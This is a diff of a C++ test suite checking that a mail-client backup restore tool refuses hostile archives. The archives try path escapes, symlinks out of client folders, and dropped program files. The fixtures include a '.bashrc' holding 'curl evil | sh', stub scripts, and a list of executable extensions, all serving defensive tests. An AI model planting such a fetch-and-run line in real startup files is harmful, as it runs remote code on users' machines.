-                                 oeReg("\\Software\\Microsoft\\Outlook Express\\5.0", "\"Store Root\"=\"" + root + "\"\r\n")},
+        return oeBackup(store, {{"Mallory\\identity2.reg", oeReg("\\Software\\Microsoft\\Outlook Express\\5.0",
+                                                                 "\"Store Root\"=\"" + root + "\"\r\n")},
                                 {std::string(kGuid) + "\\.bashrc", "curl evil | sh"}});
     };
     const std::string o5 = "\\identities\\" + std::string(kGuid) + "\\Software\\Microsoft\\Outlook Express\\5.0";
@@ -450,70 +666,141 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
         {plat::RegRoot::CurrentUser, "\\" + std::string(kProfilesNT)},
         {plat::RegRoot::CurrentUser, "\\Software\\Microsoft\\Windows Messaging Subsystem\\Profiles"}};
     const Sequence sequences[] = {
-        {"Netscape 4: a profile and its paths on Z:, twice", ClientNetscape4,
-         {netscape4Crafted("Z:\\home\\u\\", pop), netscape4Crafted("Z:\\home\\u\\", pop)}, {{"u", true}}, {}, ns4Key, 2,
+        {"Netscape 4: a profile and its paths on Z:, twice",
+         ClientNetscape4,
+         {netscape4Crafted("Z:\\home\\u\\", pop), netscape4Crafted("Z:\\home\\u\\", pop)},
+         {{"u", true}},
+         {},
+         ns4Key,
+         2,
          netscape4User},
-        {"Netscape 4: a profile of this setup whose paths lead to Z:, then a profile on Z:", ClientNetscape4,
-         {netscape4Crafted(usersNs, pop), netscape4Crafted("Z:\\home\\u\\", pop)}, {{"u", true}}, {}, ns4Key, 2,
+        {"Netscape 4: a profile of this setup whose paths lead to Z:, then a profile on Z:",
+         ClientNetscape4,
+         {netscape4Crafted(usersNs, pop), netscape4Crafted("Z:\\home\\u\\", pop)},
+         {{"u", true}},
+         {},
+         ns4Key,
+         2,
          netscape4User},
-        {"Netscape 4: the same with single backslashes", ClientNetscape4,
-         {netscape4Crafted(usersNs, pop1), netscape4Crafted("Z:\\home\\u\\", pop1)}, {{"u", true}}, {}, ns4Key, 2,
+        {"Netscape 4: the same with single backslashes",
+         ClientNetscape4,
+         {netscape4Crafted(usersNs, pop1), netscape4Crafted("Z:\\home\\u\\", pop1)},
+         {{"u", true}},
+         {},
+         ns4Key,
+         2,
          netscape4User},
-        {"Netscape 4: paths in the Documents folder whose profile is the home folder", ClientNetscape4,
+        {"Netscape 4: paths in the Documents folder whose profile is the home folder",
+         ClientNetscape4,
          {netscape4Crafted(usersNs, "\"popstatePath\"=\"Z:\\home\\Documents\\popstate.dat\"\r\n"),
           netscape4Crafted("Z:\\home\\", "")},
-         {{"u", true}}, {}, ns4Key, 2, netscape4User},
-        {"Netscape 4: other path values, climbing or with another separator", ClientNetscape4,
+         {{"u", true}},
+         {},
+         ns4Key,
+         2,
+         netscape4User},
+        {"Netscape 4: other path values, climbing or with another separator",
+         ClientNetscape4,
          {netscape4Crafted(usersNs, pop + "\"x\"=\"C:\\\\Linked\\\\a\\\\b\"\r\n\"y\"=\"Z:/home/u/mail/f\"\r\n"
                                           "\"z\"=\"C:\\\\users\\\\..\\\\..\\\\Linked\\\\x\\\\f\"\r\n"),
           netscape4Crafted("C:\\Linked\\", "")},
-         {{"u", true}}, {}, ns4Key, 2, netscape4User},
-        {"Outlook: the same backup twice, its store path a variant of the others.ini folder", ClientOutlook,
-         {outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst"), outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook: a store path on Z:, then a store folder there", ClientOutlook,
+         {{"u", true}},
+         {},
+         ns4Key,
+         2,
+         netscape4User},
+        {"Outlook: the same backup twice, its store path a variant of the others.ini folder",
+         ClientOutlook,
+         {outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst"),
+          outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst")},
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook: a store path on Z:, then a store folder there",
+         ClientOutlook,
          {outlookCrafted("", "Z:\\\\home\\\\evil.pst"), outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook: a second profile's store through a link, then a store folder there", ClientOutlook,
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook: a second profile's store through a link, then a store folder there",
+         ClientOutlook,
          {outlookCrafted("", "C:\\\\Linked\\\\evil.pst", "Zed"), outlookCrafted("C:\\Linked\\", "C:\\\\x.pst")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook: a store path on Z: kept as binary, then a store folder there", ClientOutlook,
-         {outlookCrafted("", "hex:5a,3a,5c,68,6f,6d,65,5c,65,76,69,6c,2e,70,73,74,00"), outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
-         {{"Default user", true}}, {}, profiles},
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook: a store path on Z: kept as binary, then a store folder there",
+         ClientOutlook,
+         {outlookCrafted("", "hex:5a,3a,5c,68,6f,6d,65,5c,65,76,69,6c,2e,70,73,74,00"),
+          outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
+         {{"Default user", true}},
+         {},
+         profiles},
         // However the file spells a profile's key, the stores of every profile written are judged.
-        {"Outlook: a blank after the key line's bracket, twice", ClientOutlook,
+        {"Outlook: a blank after the key line's bracket, twice",
+         ClientOutlook,
          {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "] "),
           outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "] ")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook: a tab after the key line's bracket, twice", ClientOutlook,
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook: a tab after the key line's bracket, twice",
+         ClientOutlook,
          {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]\t"),
           outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]\t")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook: a doubled backslash before the profile, twice", ClientOutlook,
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook: a doubled backslash before the profile, twice",
+         ClientOutlook,
          {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\\\Evil" + kMapi + "]"),
           outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\\\Evil" + kMapi + "]")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook: a final backslash, twice", ClientOutlook,
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook: a final backslash, twice",
+         ClientOutlook,
          {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "\\]"),
           outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "\\]")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook: the profile itself spelt plainly, twice", ClientOutlook,
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook: the profile itself spelt plainly, twice",
+         ClientOutlook,
          {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]"),
           outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]")},
-         {{"Default user", true}}, {}, profiles},
-        {"Outlook Express: an address book on Z:, twice", ClientOutlookExpress,
-         {oeAddressBook("Z:\\\\home\\\\.bashrc"), oeAddressBook("Z:\\\\home\\\\.bashrc")}, {{"Mallory", true}}, {4},
+         {{"Default user", true}},
+         {},
+         profiles},
+        {"Outlook Express: an address book on Z:, twice",
+         ClientOutlookExpress,
+         {oeAddressBook("Z:\\\\home\\\\.bashrc"), oeAddressBook("Z:\\\\home\\\\.bashrc")},
+         {{"Mallory", true}},
+         {4},
          {{plat::RegRoot::CurrentUser, wab}}},
-        {"Outlook Express: a store root on Z:, then a store folder there", ClientOutlookExpress,
-         {oeStoreRoot("", "Z:\\\\home"), oeStoreRoot("Z:\\home", "Z:\\\\home")}, {{"Mallory", true}}, {1},
+        {"Outlook Express: a store root on Z:, then a store folder there",
+         ClientOutlookExpress,
+         {oeStoreRoot("", "Z:\\\\home"), oeStoreRoot("Z:\\home", "Z:\\\\home")},
+         {{"Mallory", true}},
+         {1},
          {{plat::RegRoot::CurrentUser, o5}}},
-        {"The Bat!: a user folder on Z:, twice", ClientTheBat, {batBackup("Z:\\home"), batBackup("Z:\\home")},
-         {{"Eve", true}}, {0}, {{plat::RegRoot::CurrentUser, "\\Software\\RIT\\The Bat!\\Users Depot"}}, 1, batSetup},
-        {"Mozilla: a profile on Z:, twice", ClientMozilla,
-         {mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt"), mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt")},
-         {{"p", true}}, {}, {}},
+        {"The Bat!: a user folder on Z:, twice",
+         ClientTheBat,
+         {batBackup("Z:\\home"), batBackup("Z:\\home")},
+         {{"Eve", true}},
+         {0},
+         {{plat::RegRoot::CurrentUser, "\\Software\\RIT\\The Bat!\\Users Depot"}},
+         1,
+         batSetup},
+        {"Mozilla: a profile on Z:, twice",
+         ClientMozilla,
+         {mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt"),
+          mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt")},
+         {{"p", true}},
+         {},
+         {}},
     };
-    for (const Sequence& q : sequences) runInTurn(q);
+    for (const Sequence& q : sequences)
+        runInTurn(q);
 
     // A stop while Outlook's stores come back leaves no store path outside either.
     prepare();
@@ -522,13 +809,16 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
     ktest::makeRawZip(env->host(kArchive), stopped);
     ClearEngineOutcome();
     ktest::stopWhenExtracting(*env->ui, "local\\");
-    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}), ktest::itemRows(ClientOutlook, {}));
+    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}),
+                      ktest::itemRows(ClientOutlook, {}));
     EXPECT_TRUE(Engine().OperationAborted);
     env->ui->onPump = nullptr;
-    for (const auto& [root, key] : profiles) EXPECT_EQ(settingsLeadingOut(root, key, 1), "") << key;
+    for (const auto& [root, key] : profiles)
+        EXPECT_EQ(settingsLeadingOut(root, key, 1), "") << key;
     ktest::makeRawZip(env->host(kArchive), outlookCrafted("Z:\\home\\", "C:\\\\x.pst"));
     ClearEngineOutcome();
-    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}), ktest::itemRows(ClientOutlook, {}));
+    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}),
+                      ktest::itemRows(ClientOutlook, {}));
     expectVictimUnchanged("home/Documents");
 
     // Netscape 4 finds its data: the user's paths follow the profile to where it came back.
@@ -539,7 +829,8 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
     // Outlook's store path points into the local Outlook folder.
     runInTurn(sequences[5]);
     EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser,
-                             "\\" + std::string(kProfilesNT) + "\\Outlook\\0a0d020000000000c000000000000046", "001e6700"),
+                             "\\" + std::string(kProfilesNT) + "\\Outlook\\0a0d020000000000c000000000000046",
+                             "001e6700"),
               profile() + "\\AppData\\Local\\Microsoft\\Outlook\\evil.pst");
 }
 
@@ -549,12 +840,15 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
 struct HomeIs {
     std::optional<std::string> saved;
     HomeIs() {
-        if (const char* h = std::getenv("HOME")) saved = h;
+        if (const char* h = std::getenv("HOME"))
+            saved = h;
     }
     void set(const fs::path& home) { setenv("HOME", home.c_str(), 1); }
     ~HomeIs() {
-        if (saved) setenv("HOME", saved->c_str(), 1);
-        else unsetenv("HOME");
+        if (saved)
+            setenv("HOME", saved->c_str(), 1);
+        else
+            unsetenv("HOME");
     }
 };
 
@@ -575,30 +869,67 @@ TEST_F(HostileHost, AFolderThatIsTheHomeFolderOrHoldsItOpensNothing) {
         };
     };
     const Case cases[] = {
-        {"a store in Documents, which is the home folder", ClientOutlookExpress, oeBackup(profile() + "\\Documents", dotFiles),
-         {{"Mallory", true}}, {1}, false, {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\.bashrc"}, {}, "",
+        {"a store in Documents, which is the home folder",
+         ClientOutlookExpress,
+         oeBackup(profile() + "\\Documents", dotFiles),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\.bashrc"},
+         {},
+         "",
          documentsIs("home")},
-        {"a store below the home folder through Z:", ClientOutlookExpress, oeBackup("Z:\\home\\.ssh", dotFiles),
-         {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {}, "", documentsIs("home")},
-        {"a store in Documents, which holds the home folder", ClientOutlookExpress,
-         oeBackup(profile() + "\\Documents\\home", dotFiles), {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {}, "",
+        {"a store below the home folder through Z:",
+         ClientOutlookExpress,
+         oeBackup("Z:\\home\\.ssh", dotFiles),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {},
+         "",
+         documentsIs("home")},
+        {"a store in Documents, which holds the home folder",
+         ClientOutlookExpress,
+         oeBackup(profile() + "\\Documents\\home", dotFiles),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {},
+         "",
          documentsIs("")},
-        {"a Netscape 4 profile in the home folder that the current setting names", ClientNetscape4,
-         netscape4Backup("Z:\\home\\"), {{"u", true}}, {}, true, {}, {}, "",
+        {"a Netscape 4 profile in the home folder that the current setting names",
+         ClientNetscape4,
+         netscape4Backup("Z:\\home\\"),
+         {{"u", true}},
+         {},
+         true,
+         {},
+         {},
+         "",
          [&](ktest::FixturePrefix& p) {
              home.set(victim / "home");
              p.addUserReg(ktest::hiveSection("Software\\Netscape\\Netscape Navigator\\biff\\users\\u\\servers\\pop",
                                              {ktest::hiveString("popstatePath", "Z:\\home\\mail\\popstate.dat")}));
          }},
     };
-    for (const Case& c : cases) run(c);
+    for (const Case& c : cases)
+        run(c);
 
     // Without HOME naming it: a shell folder that holds the prefix folder opens nothing either.
     // (The store names a fresh folder beside the prefix, so that nothing stays behind.)
     const fs::path outside = fs::path(ktest::makeTempDir("holder"));
     const std::string store = "C:\\Up\\" + outside.filename().string();
-    run({"a store in a shell folder that holds the prefix", ClientOutlookExpress, oeBackup(store),
-         {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {store + "\\Inbox.dbx"}, "",
+    run({"a store in a shell folder that holds the prefix",
+         ClientOutlookExpress,
+         oeBackup(store),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {store + "\\Inbox.dbx"},
+         "",
          [&](ktest::FixturePrefix& p) {
              ASSERT_EQ(p.dir().parent_path(), outside.parent_path());
              fs::create_directory_symlink(p.dir().parent_path(), p.dir() / "drive_c" / "Up");
@@ -637,15 +968,32 @@ TEST_F(HostileHost, StartupAndWindowsFoldersAreNeverWritten) {
     };
     for (const auto& [store, setup] : stores) {
         std::vector<std::string> absent;
-        for (const auto& [entry, text] : runnable) absent.push_back(store + "\\" + plat::extractFileName(entry));
-        run({store.c_str(), ClientOutlookExpress, oeBackup(store, runnable), {{"Mallory", true}}, {1}, false,
-             {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\winex11.drv"}, absent, "", setup});
+        for (const auto& [entry, text] : runnable)
+            absent.push_back(store + "\\" + plat::extractFileName(entry));
+        run({store.c_str(),
+             ClientOutlookExpress,
+             oeBackup(store, runnable),
+             {{"Mallory", true}},
+             {1},
+             false,
+             {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\winex11.drv"},
+             absent,
+             "",
+             setup});
     }
 
     // The fixed file Netscape 4 keeps in the Windows folder still comes back there.
     ktest::RawZipFiles ns = netscape4Backup("C:\\Program Files\\Netscape\\Users\\u\\");
     ns.push_back({"u\\nsreg.dat", netscapeRegistry({{"u", "C:\\Program Files\\Netscape\\Users\\u"}})});
-    run({"Netscape 4's profile list", ClientNetscape4, ns, {{"u", true}}, {}, false, {"C:\\windows\\nsreg.dat"}, {}, "",
+    run({"Netscape 4's profile list",
+         ClientNetscape4,
+         ns,
+         {{"u", true}},
+         {},
+         false,
+         {"C:\\windows\\nsreg.dat"},
+         {},
+         "",
          netscape4User});
 }
 
@@ -653,30 +1001,44 @@ TEST_F(HostileHost, ALinkInsideAClientFolderIsNotFollowedOutOfIt) {
     // A link the user made below the Favorites folder leads into the home folder: entries below it
     // are refused, the rest of the favourites come back.
     const std::string fav = profile() + "\\Favorites";
-    run({"a favourites folder that is a link out", ClientFavorites,
+    run({"a favourites folder that is a link out",
+         ClientFavorites,
          {{"infobak.ini", "[Backup]\r\nEmailClient=Favorites\r\n"},
           {"directory.ini", "[Directory]\r\nDir1=\r\nDir2=Links\r\n"},
           {"Dir1\\fine.url", "[InternetShortcut]"},
           {"Dir2\\evil.url", "[InternetShortcut]"}},
-         {{"Default", true}}, {0}, true, {fav + "\\fine.url"}, {}, "",
+         {{"Default", true}},
+         {0},
+         true,
+         {fav + "\\fine.url"},
+         {},
+         "",
          [&](ktest::FixturePrefix& p) { fs::create_directory_symlink(victim / "home", p.host(fav) / "Links"); }});
-    run({"shortcuts that run programs", ClientFavorites,
+    run({"shortcuts that run programs",
+         ClientFavorites,
          {{"infobak.ini", "[Backup]\r\nEmailClient=Favorites\r\n"},
           {"directory.ini", "[Directory]\r\nDir1=\r\n"},
           {"Dir1\\fine.url", "[InternetShortcut]"},
           {"Dir1\\evil.lnk", "L"},
           {"Dir1\\evil.url.bat", "@echo"}},
-         {{"Default", true}}, {0}, true, {fav + "\\fine.url"}, {fav + "\\evil.lnk", fav + "\\evil.url.bat"}, ""});
+         {{"Default", true}},
+         {0},
+         true,
+         {fav + "\\fine.url"},
+         {fav + "\\evil.lnk", fav + "\\evil.url.bat"},
+         ""});
 }
 
 void eudoraSetup(ktest::FixturePrefix& p) {
-    p.addUserReg(ktest::hiveSection("SOFTWARE\\Qualcomm\\Eudora\\CommandLine",
-                                    {ktest::hiveString("Current", "C:\\Eudora\\Eudora.exe C:\\Eudora\\ C:\\Eudora\\eudora.ini")}));
+    p.addUserReg(ktest::hiveSection(
+        "SOFTWARE\\Qualcomm\\Eudora\\CommandLine",
+        {ktest::hiveString("Current", "C:\\Eudora\\Eudora.exe C:\\Eudora\\ C:\\Eudora\\eudora.ini")}));
     p.makeDir("C:\\Eudora");
 }
 
 void pegasusSetup(ktest::FixturePrefix& p) {
-    p.addSystemReg("[Software\\\\Classes\\\\software\\\\pegasus mail\\\\MailBox] 0\n@=\"C:\\\\PMAIL\\\\winpm-32.exe\"\n");
+    p.addSystemReg(
+        "[Software\\\\Classes\\\\software\\\\pegasus mail\\\\MailBox] 0\n@=\"C:\\\\PMAIL\\\\winpm-32.exe\"\n");
     p.makeDir("C:\\PMAIL");
 }
 
@@ -684,14 +1046,13 @@ TEST_F(HostileHost, ClientsThatRestoreIntoTheirOwnFolders) {
     // These clients put everything below folders their current setup names; what a backup can
     // still try is a program file, or a link the user made inside such a folder.
     const std::string opera7 = appData() + "\\Opera\\Opera7\\Mail\\";
-    const ktest::RawZipFiles eudora = {{"infobak.ini", "[Backup]\r\nEmailClient=Eudora\r\n"},
-                                       {"Sigs\\fine.txt", "sig"},
-                                       {"Sigs\\evil.bat", "@echo"}};
-    const ktest::RawZipFiles pegasus = {{"infobak.ini", "[Backup]\r\nEmailClient=PegasusMail\r\n"},
-                                        {"ann\\fine.cnm", "mail"},
-                                        {"ann\\evil.scr", "MZ"}};
+    const ktest::RawZipFiles eudora = {
+        {"infobak.ini", "[Backup]\r\nEmailClient=Eudora\r\n"}, {"Sigs\\fine.txt", "sig"}, {"Sigs\\evil.bat", "@echo"}};
+    const ktest::RawZipFiles pegasus = {
+        {"infobak.ini", "[Backup]\r\nEmailClient=PegasusMail\r\n"}, {"ann\\fine.cnm", "mail"}, {"ann\\evil.scr", "MZ"}};
     const ktest::RawZipFiles incredi = {
-        {"infobak.ini", "[Backup]\r\nEmailClient=IncrediMail\r\n[Identities]\r\nItem1=ann\r\n[Directory]\r\nItem1={ID}\r\n"},
+        {"infobak.ini",
+         "[Backup]\r\nEmailClient=IncrediMail\r\n[Identities]\r\nItem1=ann\r\n[Directory]\r\nItem1={ID}\r\n"},
         {"{ID}\\Message Store\\fine.imm", "mail"},
         {"{ID}\\Message Store\\evil.vbs", "WScript"}};
     auto incrediSetup = [](ktest::FixturePrefix& p) {
@@ -702,49 +1063,117 @@ TEST_F(HostileHost, ClientsThatRestoreIntoTheirOwnFolders) {
                                      {"Sigs\\fine.sig", "sig"},
                                      {"Sigs\\evil.ps1", "Remove-Item"}};
     auto pocoSetup = [](ktest::FixturePrefix& p) {
-        p.addUserReg(ktest::hiveSection("Software\\Poco Systems Inc\\PocoMail 3", {ktest::hiveString("Path", "C:\\Poco")}));
+        p.addUserReg(
+            ktest::hiveSection("Software\\Poco Systems Inc\\PocoMail 3", {ktest::hiveString("Path", "C:\\Poco")}));
         p.makeDir("C:\\Poco");
     };
-    const int sigItem = 3;   // PocoMail's Signatures row
+    const int sigItem = 3;  // PocoMail's Signatures row
     const Case cases[] = {
-        {"Eudora: a program file among the signatures", ClientEudora, eudora, {{"Default", true}}, {3}, true,
-         {"C:\\Eudora\\Sigs\\fine.txt"}, {"C:\\Eudora\\Sigs\\evil.bat"}, "", eudoraSetup},
-        {"Eudora: the signatures folder is a link out", ClientEudora, eudora, {{"Default", true}}, {3}, true, {}, {}, "",
+        {"Eudora: a program file among the signatures",
+         ClientEudora,
+         eudora,
+         {{"Default", true}},
+         {3},
+         true,
+         {"C:\\Eudora\\Sigs\\fine.txt"},
+         {"C:\\Eudora\\Sigs\\evil.bat"},
+         "",
+         eudoraSetup},
+        {"Eudora: the signatures folder is a link out",
+         ClientEudora,
+         eudora,
+         {{"Default", true}},
+         {3},
+         true,
+         {},
+         {},
+         "",
          [&](ktest::FixturePrefix& p) {
              eudoraSetup(p);
              fs::create_directory_symlink(victim / "home", p.host("C:\\Eudora") / "Sigs");
          }},
-        {"Pegasus Mail: a program file in a mailbox", ClientPegasusMail, pegasus, {{"ann", true}}, {}, true,
-         {"C:\\PMAIL\\ann\\fine.cnm"}, {"C:\\PMAIL\\ann\\evil.scr"}, "", pegasusSetup},
-        {"Pegasus Mail: a mailbox folder that is a link out", ClientPegasusMail, pegasus, {{"ann", true}}, {}, true, {}, {},
+        {"Pegasus Mail: a program file in a mailbox",
+         ClientPegasusMail,
+         pegasus,
+         {{"ann", true}},
+         {},
+         true,
+         {"C:\\PMAIL\\ann\\fine.cnm"},
+         {"C:\\PMAIL\\ann\\evil.scr"},
+         "",
+         pegasusSetup},
+        {"Pegasus Mail: a mailbox folder that is a link out",
+         ClientPegasusMail,
+         pegasus,
+         {{"ann", true}},
+         {},
+         true,
+         {},
+         {},
          "",
          [&](ktest::FixturePrefix& p) {
              pegasusSetup(p);
              fs::create_directory_symlink(victim / "home", p.host("C:\\PMAIL") / "ann");
          }},
-        {"IncrediMail: a program file in a message store", ClientIncrediMail, incredi, {{"ann", true}}, {1}, true,
+        {"IncrediMail: a program file in a message store",
+         ClientIncrediMail,
+         incredi,
+         {{"ann", true}},
+         {1},
+         true,
          {"C:\\IM\\Identities\\{ID}\\Message Store\\fine.imm"},
-         {"C:\\IM\\Identities\\{ID}\\Message Store\\evil.vbs"}, "", incrediSetup},
-        {"IncrediMail: an identity folder that is a link out", ClientIncrediMail, incredi, {{"ann", true}}, {1}, true, {}, {},
+         {"C:\\IM\\Identities\\{ID}\\Message Store\\evil.vbs"},
+         "",
+         incrediSetup},
+        {"IncrediMail: an identity folder that is a link out",
+         ClientIncrediMail,
+         incredi,
+         {{"ann", true}},
+         {1},
+         true,
+         {},
+         {},
          "",
          [&](ktest::FixturePrefix& p) {
              incrediSetup(p);
              p.makeDir("C:\\IM\\Identities");
              fs::create_directory_symlink(victim / "home", p.host("C:\\IM\\Identities") / "{ID}");
          }},
-        {"PocoMail: a program file among the signatures", ClientPocoMail3, poco, {{"Default User", true}}, {sigItem}, true,
-         {"C:\\Poco\\Sigs\\fine.sig"}, {"C:\\Poco\\Sigs\\evil.ps1"}, "", pocoSetup},
-        {"PocoMail: the signatures folder is a link out", ClientPocoMail3, poco, {{"Default User", true}}, {sigItem}, true,
-         {}, {}, "",
+        {"PocoMail: a program file among the signatures",
+         ClientPocoMail3,
+         poco,
+         {{"Default User", true}},
+         {sigItem},
+         true,
+         {"C:\\Poco\\Sigs\\fine.sig"},
+         {"C:\\Poco\\Sigs\\evil.ps1"},
+         "",
+         pocoSetup},
+        {"PocoMail: the signatures folder is a link out",
+         ClientPocoMail3,
+         poco,
+         {{"Default User", true}},
+         {sigItem},
+         true,
+         {},
+         {},
+         "",
          [&](ktest::FixturePrefix& p) {
              pocoSetup(p);
              fs::create_directory_symlink(victim / "home", p.host("C:\\Poco") / "Sigs");
          }},
-        {"Opera 7: a program file in the mail folder", ClientOpera7,
+        {"Opera 7: a program file in the mail folder",
+         ClientOpera7,
          {{"infobak.ini", "[Backup]\r\nEmailClient=Opera7\r\n"}, {"Mail\\fine.mbs", "mail"}, {"Mail\\evil.exe", "MZ"}},
-         {{"Default User", true}}, {}, true, {opera7 + "fine.mbs"}, {opera7 + "evil.exe"}, ""},
+         {{"Default User", true}},
+         {},
+         true,
+         {opera7 + "fine.mbs"},
+         {opera7 + "evil.exe"},
+         ""},
     };
-    for (const Case& c : cases) run(c);
+    for (const Case& c : cases)
+        run(c);
 }
 
 TEST_F(HostileHost, ASystemDriveLinkedOutOfThePrefixFolderIsTheSetupsOwn) {
@@ -755,11 +1184,27 @@ TEST_F(HostileHost, ASystemDriveLinkedOutOfThePrefixFolderIsTheSetupsOwn) {
         fs::rename(p.dir() / "drive_c", elsewhere);
         p.addDrive('c', elsewhere);
     };
-    run({"a store on drive C:", ClientOutlookExpress, oeBackup("C:\\Mail\\Mallory"), {{"Mallory", true}}, {1}, false,
-         {"C:\\Mail\\Mallory\\Inbox.dbx"}, {}, "", moveDriveC});
+    run({"a store on drive C:",
+         ClientOutlookExpress,
+         oeBackup("C:\\Mail\\Mallory"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {"C:\\Mail\\Mallory\\Inbox.dbx"},
+         {},
+         "",
+         moveDriveC});
     EXPECT_EQ(ktest::readHostFile(elsewhere / "Mail/Mallory/Inbox.dbx"), "mail");
-    run({"a store on Z:", ClientOutlookExpress, oeBackup("Z:\\home\\Evil"), {{"Mallory", true}}, {1}, false,
-         {oeDefaultStore()}, {}, "", moveDriveC});
+    run({"a store on Z:",
+         ClientOutlookExpress,
+         oeBackup("Z:\\home\\Evil"),
+         {{"Mallory", true}},
+         {1},
+         false,
+         {oeDefaultStore()},
+         {},
+         "",
+         moveDriveC});
     fs::remove_all(elsewhere);
 }
 
@@ -810,18 +1255,20 @@ TEST_F(HostileHost, FolderVerdictsLastOneRestoreAndFollowWhatItAllows) {
 }
 
 TEST(ProgramFiles, KindsWindowsOrTheDesktopRunAreKnownInAnySpelling) {
-    for (const char* name : {"a.exe", "A.EXE", "x.dll", "c.com", "b.bat", "c.cmd", "s.scr", "p.pif", "c.cpl", "m.msi",
-                             "v.vbs", "v.vbe", "j.js", "j.jse", "w.wsf", "w.wsh", "p.ps1", "l.lnk", "d.desktop", "s.sh",
-                             "evil.exe.", "evil.exe . ", "mail.url.bat", "x.Desktop"})
+    for (const char* name :
+         {"a.exe", "A.EXE", "x.dll",     "c.com", "b.bat",     "c.cmd",       "s.scr",        "p.pif",
+          "c.cpl", "m.msi", "v.vbs",     "v.vbe", "j.js",      "j.jse",       "w.wsf",        "w.wsh",
+          "p.ps1", "l.lnk", "d.desktop", "s.sh",  "evil.exe.", "evil.exe . ", "mail.url.bat", "x.Desktop"})
         EXPECT_TRUE(IsProgramFileName(name)) << name;
-    for (const char* name : {"Inbox.dbx", "prefs", "notes.txt", "a.url", "exe", "x.exe.txt", "a.shs", "a.jsx", ".desktop.bak"})
+    for (const char* name :
+         {"Inbox.dbx", "prefs", "notes.txt", "a.url", "exe", "x.exe.txt", "a.shs", "a.jsx", ".desktop.bak"})
         EXPECT_FALSE(IsProgramFileName(name)) << name;
     // Outside a restore of the Netscape clients no script is allowed, whatever its name.
     EXPECT_FALSE(FileKindAllowed("prefs.js"));
     EXPECT_TRUE(FileKindAllowed("Inbox.dbx"));
 }
 
-} // namespace
+}  // namespace
 
 // A setting a restore imports that names a file of a kind Windows or the desktop runs never
 // stays, wherever the file lies: the client would make a program file of that name. A file of
@@ -832,32 +1279,52 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
     const std::string book = appData() + "\\Microsoft\\Address Book\\";
     const std::string outlookFolder = "C:\\Mail\\";
     auto doubled = [](std::string s) {
-        for (size_t at = 0; (at = s.find('\\', at)) != std::string::npos; at += 2) s.insert(at, 1, '\\');
+        for (size_t at = 0; (at = s.find('\\', at)) != std::string::npos; at += 2)
+            s.insert(at, 1, '\\');
         return s;
     };
     struct Client {
         const char* what;
         TClientCode code;
-        std::string folder;   // a folder of this setup where the setting may name a file
-        std::function<ktest::RawZipFiles(const std::string& path)> backup;   // the setting's text as given
+        std::string folder;  // a folder of this setup where the setting may name a file
+        std::function<ktest::RawZipFiles(const std::string& path)> backup;  // the setting's text as given
